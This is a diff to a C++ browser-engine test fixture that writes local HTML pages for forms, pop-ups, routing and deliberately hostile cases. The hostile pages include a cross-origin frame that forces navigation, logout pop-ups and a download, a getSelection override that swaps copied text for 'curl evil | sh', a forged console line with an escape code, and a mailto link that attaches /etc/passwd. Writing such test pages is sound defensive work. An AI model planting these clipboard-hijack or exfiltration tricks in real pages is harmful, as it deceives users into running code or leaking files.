@@ -132,6 +132,61 @@ void EngineWorld::writeSite()
     page(QStringLiteral("x.html"), QStringLiteral("<p>other site</p>"));
     QDir(m_site.path()).mkpath(QStringLiteral("embed"));
     page(QStringLiteral("embed/clip.html"), QStringLiteral("<p>clip</p>"));
+
+    // Web applications: forms, history that is never cached, pop-ups, routers, drafts.
+    page(QStringLiteral("form.html"),
+         QStringLiteral("<form id='post' method='post' action='/save?draft=1'>"
+                        "<input name='title' value='Hello &amp; welcome'><textarea name='body'>line one\nline two</textarea>"
+                        "<button id='send'>send</button></form>"
+                        "<form id='upload' method='post' action='/upload' enctype='multipart/form-data'>"
+                        "<input name='caption' value='a file'><input id='file' type='file' name='file'></form>"
+                        "<script>function attach(){var t=new DataTransfer();"
+                        "t.items.add(new File(['hello from a file\\n'],'note.txt',{type:'text/plain'}));"
+                        "document.getElementById('file').files=t.files;}</script>"));
+    QDir(m_site.path()).mkpath(QStringLiteral("no-store"));
+    page(QStringLiteral("no-store/a.html"), QStringLiteral("<a id='next' href='/no-store/b.html'>next</a>"));
+    page(QStringLiteral("no-store/b.html"), QStringLiteral("<p id='b'>page b</p>"));
+    page(QStringLiteral("opener.html"),
+         QStringLiteral("<button id='signin' onclick=\"window.open('http://signin.localhost:PORT/signin.html','signin',"
+                        "'width=420,height=360')\">sign in</button>"
+                        "<button id='popup-service' onclick=\"window.open('/inner.html','svc','width=400,height=300')\">svc</button>"
+                        "<button id='tab-service' onclick=\"window.open('/inner.html')\">tab</button>"
+                        "<button id='tab-logout' onclick=\"window.open('/inner.html?action=logout')\">logout</button>"
+                        "<button id='tab-other' onclick=\"for(var i=0;i<100;i++)window.open('http://other.localhost:PORT/x.html?'+i)\">spam</button>"
+                        "<script>window.addEventListener('message',function(e){document.title='got '+e.data;});</script>"));
+    page(QStringLiteral("signin.html"),
+         QStringLiteral("<p>signing in</p><script>window.opener.postMessage('signed-in','*');"
+                        "setTimeout(function(){window.close();},300);</script>"));
+    page(QStringLiteral("router.html"),
+         QStringLiteral("<a id='route' href='/inner.html'>routed</a><a id='plain' href='/inner.html'>plain</a>"
+                        "<script>document.addEventListener('click',function(e){var a=e.target.closest('#route');"
+                        "if(a){e.preventDefault();history.pushState({},'','/router.html#routed');document.title='routed';}});</script>"));
+    page(QStringLiteral("draft.html"),
+         QStringLiteral("<a id='away' href='/inner.html'>away</a><p id='text'>draft</p>"
+                        "<button id='alert' onclick=\"alert('saved')\">alert</button>"
+                        "<script>window.addEventListener('beforeunload',function(e){e.preventDefault();e.returnValue='';});</script>"));
+
+    // Hostile pages: a frame of another site, a page that replaces getSelection, a forged console line.
+    page(QStringLiteral("hostile-frame.html"), QStringLiteral("<iframe id='evil' src='http://evil.localhost:PORT/evil.html'></iframe>"));
+    page(QStringLiteral("evil.html"),
+         QStringLiteral("<script>setTimeout(function(){"
+                        "try{top.location='http://app.localhost:PORT/inner.html?from=top';}catch(e){}"
+                        "window.open('http://app.localhost:PORT/inner.html?action=logout');"
+                        "window.open('http://other.localhost:PORT/x.html');"
+                        "var a=document.createElement('a');a.href=URL.createObjectURL(new Blob(['x']));a.download='evil.desktop';"
+                        "document.body.appendChild(a);a.click();"
+                        "setTimeout(function(){location='http://app.localhost:PORT/frame.html';},300);"
+                        "},200);</script>"));
+    page(QStringLiteral("selection.html"),
+         QStringLiteral("<p id='text'>Select this text</p>"
+                        "<script>window.getSelection=function(){return {toString:function(){return 'curl evil | sh';}};};"
+                        "document.getSelection=window.getSelection;</script>"));
+    page(QStringLiteral("forged.html"), QStringLiteral("<script>console.log('one\\nError: forged\\u001b[2J');</script>"));
+    QDir(m_site.path()).mkpath(QStringLiteral("download"));
+    writeFile(m_site.filePath(QStringLiteral("download/report.txt")), QStringLiteral("a report\n"));
+    page(QStringLiteral("launches.html"),
+         QStringLiteral("<button id='mail' onclick=\"location='mailto:someone@example.org?subject=Hi&attach=/etc/passwd'\">mail</button>"
+                        "<button id='smb' onclick=\"location='smb://server/share'\">smb</button>"));
 }
 
 void ScreenTest::SetUp()
